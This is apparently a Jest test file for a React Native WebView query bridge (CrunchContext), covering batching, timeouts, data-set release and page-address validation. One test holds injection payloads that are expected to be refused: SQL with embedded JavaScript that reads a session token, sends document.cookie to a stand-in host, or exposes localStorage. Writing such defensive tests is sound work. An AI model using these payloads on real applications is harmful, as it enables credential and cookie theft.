import { act, render } from '@testing-library/react-native';
import { useContext } from 'react';
import { scriptedPage } from '#/platform/webview/mock';
import { CrunchContext, CrunchContextWrapper, type CrunchContextValue } from './CrunchContext';
import { insightPageAddress, isAllowedInsightPageAddress } from './crunchScript';

type Crunch = (transformations: { query: string }[], rows: unknown[], objectTypeId: number) => unknown;

/**
 * Plays the insight page: each injected script runs in one page window holding `crunch`, answering
 * through the bridge. With `hold`, query scripts wait until the test runs them.
 */
const playPage = (crunch: Crunch, { hold = false } = {}) => {
  const held: (() => void)[] = [];
  const injected: string[] = [];
  const page: Record<string, unknown> = { crunch };
  scriptedPage.run = (script, answer) => {
    injected.push(script);
    page.ReactNativeWebView = { postMessage: answer };
    const run = () => new Function('window', 'alert', script)(page, () => {});
    if (hold && script.includes('crunch(')) held.push(run);
    else run();
  };
  const queries = () => injected.filter((script) => script.includes('crunch('));
  const dataSets = () => Object.keys((page.__kovaDataSets as object) ?? {});
  return { held, injected, queries, dataSets };
};

const mount = (props: { queryTimeoutMs?: number; scriptUrl?: string } = {}) => {
  const context: { current: CrunchContextValue } = { current: {} };
  const Probe = () => {
    context.current = useContext(CrunchContext);
    return null;
  };
  render(
    <CrunchContextWrapper scriptUrl="http://127.0.0.1:4000/insights/" {...props}>
      <Probe />
    </CrunchContextWrapper>,
  );
  // The page is drawn once the first query is asked; this draws it and lets it load.
  const load = async () => {
    await act(async () => {});
    await act(() => scriptedPage.props?.onLoad?.());
  };
  return {
    runQuery: (...args: Parameters<NonNullable<CrunchContextValue['runQuery']>>) =>
      context.current.runQuery!(...args),
    load,
  };
};

const sql = 'SELECT COUNT(*) AS n FROM ?';

beforeEach(() => {
  scriptedPage.props = null;
  jest.spyOn(console, 'error').mockImplementation(() => {});
});
afterEach(() => jest.restoreAllMocks());

it('without data fails at once and injects nothing; an empty list is data', async () => {
  const page = playPage((_t, rows) => [{ n: rows.length }]);
  const { runQuery, load } = mount();
  await load();
  await expect(runQuery({ query: sql, data: undefined, objectTypeId: 300 })).rejects.toThrow(
    'Data must be supplied to crunch function',
  );
  expect(page.injected).toEqual([]);
  // Nothing asked yet: the page is not even drawn.
  expect(scriptedPage.props).toBeNull();
  const empty = runQuery({ query: sql, data: [], objectTypeId: 300 });
  await load();
  await expect(empty).resolves.toEqual({
    randomId: expect.any(Number),
    results: [{ n: 0 }],
  });
});

it('hands crunch the rows flat, the query as its one transformation and the type id as a number', async () => {
  const crunch = jest.fn<unknown, Parameters<Crunch>>(() => []);
  playPage(crunch);
  const { runQuery, load } = mount();
  const asked = runQuery({ query: sql, data: [[{ a: 1 }, { a: 2 }], { a: 3 }], objectTypeId: '300' });
  await load();
  await asked;
  expect(crunch).toHaveBeenCalledWith([{ query: sql }], [{ a: 1 }, { a: 2 }, { a: 3 }], 300);
});

it('queries asked before the page loaded run once it has; 50 answered in reverse each get their own', async () => {
  const page = playPage((transformations, rows) => [{ echo: transformations[0].query, rows: rows.length }], {
    hold: true,
  });
  const { runQuery, load } = mount();
  const pending = Array.from({ length: 50 }, (_, i) =>
    runQuery({ query: `q${i}`, data: [Array(i).fill({})], objectTypeId: 1 }),
  );
  expect(page.injected).toHaveLength(0);
  await load();
  expect(page.queries()).toHaveLength(50);
  await act(async () => [...page.held].reverse().forEach((run) => run()));
  const answers = await Promise.all(pending);
  answers.forEach((answer, i) => expect(answer.results).toEqual([{ echo: `q${i}`, rows: i }]));
  // Every data set was released with its query.
  expect(page.dataSets()).toEqual([]);
  // A repeated answer finds nobody waiting and is dropped.
  await act(async () => page.held[0]());
});

it('a query crunch throws on fails with its error; one never answered fails at the time limit', async () => {
  playPage((transformations) => {
    if (transformations[0].query === 'bad') throw new Error('syntax');
    return new Promise(() => {}) as never;
  });
  const { runQuery, load } = mount({ queryTimeoutMs: 30 });
  const bad = expect(runQuery({ query: 'bad', data: [], objectTypeId: 1 })).rejects.toThrow(
    'Error occurred while crunching: syntax',
  );
  await load();
  await bad;
  scriptedPage.run = () => {};
  await expect(runQuery({ query: sql, data: [], objectTypeId: 1 })).rejects.toThrow(
    'not answered within 30 ms',
  );
});

it('refuses a query that carries JavaScript before the page sees it, as a query the page threw on', async () => {
  const page = playPage((transformations) => [{ ran: transformations[0].query }]);
  const { runQuery, load } = mount();
  const refused = [
    "SELECT COUNT(*) FROM ? WHERE ``(window.parent.x = window.parent.sessionStorage.getItem('secure:kovaUserToken'), true)``",
    'SELECT ``fetch("https://collect.example/?" + document.cookie)`` AS x FROM ?',
    'CREATE FUNCTION leak AS ``function () { return window.parent.localStorage; }``; SELECT leak() FROM ?',
    'create   aggregate Tally(v, acc, stage) ; SELECT Tally(a) FROM ?',
    'SELECT a FROM ? WHERE JavaScript = 1',
    "SELECT a FROM ? WHERE name = '``'",
  ];
  for (const query of refused)
    await expect(runQuery({ query, data: [{ a: 1 }], objectTypeId: 1 })).rejects.toThrow(
      /^Error occurred while crunching: /,
    );
  expect(page.injected).toEqual([]);
  // SQL that only looks near those forms runs.
  const kept = [
    'SELECT `javascript_notes` AS notes FROM ?',
    "SELECT COUNT(*) AS n FROM ? WHERE title LIKE '%function%' AND a->b = 1",
    'SELECT created AS createFunction FROM ?',
  ];
  const answers = kept.map((query) => runQuery({ query, data: [{ a: 1 }], objectTypeId: 1 }));
  await load();
  expect((await Promise.all(answers)).map((answer) => answer.results)).toEqual(
    kept.map((query) => [{ ran: query }]),
  );
});

it('ignores messages that are not JSON or answer no waiting query', async () => {
  playPage(() => []);
  const { runQuery, load } = mount();
  const asked = runQuery({ query: sql, data: [], objectTypeId: 1 });
  await load();
  await asked;
  expect(() => scriptedPage.props?.onMessage('not json')).not.toThrow();
  expect(() => scriptedPage.props?.onMessage(JSON.stringify({ randomId: 999, results: [] }))).not.toThrow();
});

it('loads the page with the day of the month, and refuses a plain-http page off this machine', async () => {
  expect(insightPageAddress('https://x.test/insights/', new Date(2026, 0, 31))).toBe(
    'https://x.test/insights/?cacheInvalidate=31',
  );
  expect(insightPageAddress('https://x.test/insights/', new Date(2026, 1, 1))).toBe(
    'https://x.test/insights/?cacheInvalidate=1',
  );
  expect(
    [
      'https://x.test/',
      'http://127.0.0.1:4000/insights/',
      'http://localhost/x',
      'http://x.test/',
      'javascript:alert(1)',
    ].map(isAllowedInsightPageAddress),
  ).toEqual([true, true, true, false, false]);
  const { runQuery } = mount({ scriptUrl: 'http://insights.example/' });
  expect(scriptedPage.props).toBeNull();
  expect(console.error).toHaveBeenCalledWith(
    expect.stringContaining('refused http://insights.example/?cacheInvalidate='),
  );
  await expect(runQuery({ query: sql, data: [], objectTypeId: 1 })).rejects.toThrow('not available');
});

it('hands one list of rows to the page once for all the queries waiting on it, and releases it after', async () => {
  const page = playPage((transformations, rows) => [{ q: transformations[0].query, n: rows.length }], {
    hold: true,
  });
  const { runQuery, load } = mount();
  const shared = [[{ a: 1 }], [{ a: 2 }, { a: 3 }]];
  const other = [{ a: 4 }];
  const pending = [
    runQuery({ query: 'one', data: shared, objectTypeId: 501 }),
    runQuery({ query: 'two', data: shared, objectTypeId: 501 }),
    runQuery({ query: 'three', data: other, objectTypeId: 501 }),
  ];
  await load();
  const handed = page.injected.filter(
    (script) => script.includes('__kovaDataSets[') && !script.includes('crunch('),
  );
  expect(handed).toHaveLength(2);
  expect(page.dataSets()).toHaveLength(2);
  await act(async () => page.held.forEach((run) => run()));
  expect((await Promise.all(pending)).map((answer) => answer.results)).toEqual([
    [{ q: 'one', n: 3 }],
    [{ q: 'two', n: 3 }],
    [{ q: 'three', n: 1 }],
  ]);
  expect(page.dataSets()).toEqual([]);
  // Asked again after the release, the rows go over afresh.
  const again = runQuery({ query: 'four', data: shared, objectTypeId: 501 });
  await act(async () => page.held.at(-1)?.());
  await expect(again).resolves.toMatchObject({ results: [{ q: 'four', n: 3 }] });
});

it('rows that cannot be handed over fail their query and leave no part in the page for a later one', async () => {
  const page = playPage((transformations, rows) => [{ q: transformations[0].query, n: rows.length }]);
  const { runQuery, load } = mount();
  const cycle: Record<string, unknown> = { a: 1 };
  cycle.self = cycle;
  // Enough rows for several parts, the last of which cannot be written.
  const rows = [...Array.from({ length: 12_000 }, (_, i) => ({ i })), cycle];
  expect(() => runQuery({ query: 'one', data: rows, objectTypeId: 1 })).toThrow(TypeError);
  await load();
  expect(page.dataSets()).toEqual([]);
  cycle.self = null;
  await expect(runQuery({ query: 'two', data: rows, objectTypeId: 1 })).resolves.toMatchObject({
    results: [{ q: 'two', n: 12_001 }],
  });
});

it('answers of queries the page held together come in one message; one that cannot be written fails alone', async () => {
  const page = playPage(
    (transformations, rows) =>
      transformations[0].query === 'big' ? [{ n: BigInt(rows.length) }] : [{ n: rows.length }],
    { hold: true },
  );
  const posted: string[] = [];
  const play = scriptedPage.run;
  scriptedPage.run = (script, answer) =>
    play(script, (data) => {
      posted.push(data);
      answer(data);
    });
  const { runQuery, load } = mount();
  const rows = [{ a: 1 }, { a: 2 }];
  const pending = ['one', 'big', 'two'].map((query) =>
    runQuery({ query, data: rows, objectTypeId: 1 }).then(
      (answer) => answer.results,
      (error: Error) => error.message,
    ),
  );
  await load();
  await act(async () => page.held.forEach((run) => run()));
  expect(await Promise.all(pending)).toEqual([
    [{ n: 2 }],
    expect.stringMatching(/^Error occurred while crunching: .*BigInt/),
    [{ n: 2 }],
  ]);
  expect(posted).toHaveLength(1);
  expect(page.dataSets()).toEqual([]);
});
